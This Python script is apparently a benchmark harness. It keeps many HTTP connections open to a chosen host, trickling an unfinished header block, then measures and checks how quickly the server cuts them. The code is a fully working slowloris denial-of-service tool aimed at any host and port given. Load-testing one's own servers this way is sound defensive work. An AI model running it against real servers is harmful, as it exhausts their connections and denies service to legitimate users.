"""Slow-header client: holds CONNECTIONS connections open to HOST:PORT, each
sending a request's header block one byte at a time, one byte every INTERVAL
seconds, never finishing it. When the server cuts a connection, the time from
its connect to the cut is recorded and a new connection takes its place, until
ATTACK seconds have passed; the last connections are then waited for (at most
LIMIT seconds each). Prints the distribution of the cut times and exits with
status 1 when a connection was not cut within [LOW, HIGH] seconds or could
not be opened. A status line sent before the cut is shown, not judged.

Usage: slowloris.py HOST PORT CONNECTIONS ATTACK LOW HIGH [INTERVAL] [LIMIT]"""
import asyncio
import sys
import time


def percentile(values, p):
    values = sorted(values)
    return values[min(len(values) - 1, int(p / 100 * len(values)))]


def header_bytes():
    """A header block that never ends: the request line, Host, then short
    header lines for ever."""
    yield from b"GET /search?q=slow HTTP/1.1\r\nHost: bench.example\r\n"
    i = 0
    while True:
        yield from b"X-Slow-%d: y\r\n" % i
        i += 1


async def one_connection(host, port, interval, limit, result):
    """Opens a connection and trickles a header block until it is cut."""
    started = time.monotonic()
    try:
        reader, writer = await asyncio.open_connection(host, port)
    except OSError as e:
        result["refused"].append(str(e))
        return
    connected = time.monotonic()
    answer = b""

    async def trickle():
        for b in header_bytes():
            writer.write(bytes([b]))
            await writer.drain()
            await asyncio.sleep(interval)

    sender = asyncio.ensure_future(trickle())
    try:
        answer = await asyncio.wait_for(reader.read(1024), timeout=limit)
    except asyncio.TimeoutError:
        result["uncut"].append(time.monotonic() - connected)
        return
    except OSError:
        pass  # a reset is a cut as well
    finally:
        sender.cancel()
        try:
            await sender
        except (asyncio.CancelledError, OSError):
            pass
        writer.close()
    cut = time.monotonic() - connected
    if answer:
        result["answered"].append(answer.split(b"\r\n", 1)[0].decode("latin-1"))
    result["cut"].append(cut)
    result["connect"].append(connected - started)


async def slot(host, port, interval, limit, deadline, result):
    while time.monotonic() < deadline:
        await one_connection(host, port, interval, limit, result)
        if result["refused"]:
            await asyncio.sleep(0.1)


async def main():
    host, port = sys.argv[1], int(sys.argv[2])
    connections, attack = int(sys.argv[3]), float(sys.argv[4])
    low, high = float(sys.argv[5]), float(sys.argv[6])
    interval = float(sys.argv[7]) if len(sys.argv) > 7 else 0.1
    limit = float(sys.argv[8]) if len(sys.argv) > 8 else 30.0
    result = {"cut": [], "connect": [], "uncut": [], "answered": [], "refused": []}
    deadline = time.monotonic() + attack

    async def delayed(i):
        # Spread the first connections over a second, as a real attack would.
        await asyncio.sleep(i / connections)
        await slot(host, port, interval, limit, deadline, result)

    await asyncio.gather(*(delayed(i) for i in range(connections)))

    cuts = result["cut"]
    ok = True
    print("slow connections: %d opened, %d cut, %d not cut within %.0f s, %d answered, %d refused"
          % (len(cuts) + len(result["uncut"]), len(cuts), len(result["uncut"]), limit,
             len(result["answered"]), len(result["refused"])))
    if cuts:
        print("cut after (s): min %.2f  p50 %.2f  p90 %.2f  p99 %.2f  max %.2f"
              % (min(cuts), percentile(cuts, 50), percentile(cuts, 90), percentile(cuts, 99), max(cuts)))
        buckets = {}
        for c in cuts:
            b = round(c * 4) / 4
            buckets[b] = buckets.get(b, 0) + 1
        print("histogram (0.25 s buckets): " + ", ".join("%.2f:%d" % kv for kv in sorted(buckets.items())))
        outside = [c for c in cuts if not low <= c <= high]
        if outside:
            ok = False
            print("%d cuts outside [%.1f, %.1f] s, e.g. %.2f s" % (len(outside), low, high, outside[0]))
    else:
        ok = False
    for a in sorted(set(result["answered"]))[:3]:
        print("answered before the cut: %s" % a)
    if result["uncut"] or result["refused"]:
        ok = False
        for r in result["refused"][:3]:
            print("connect failed: %s" % r)
    sys.exit(0 if ok else 1)


if __name__ == "__main__":
    asyncio.run(main())
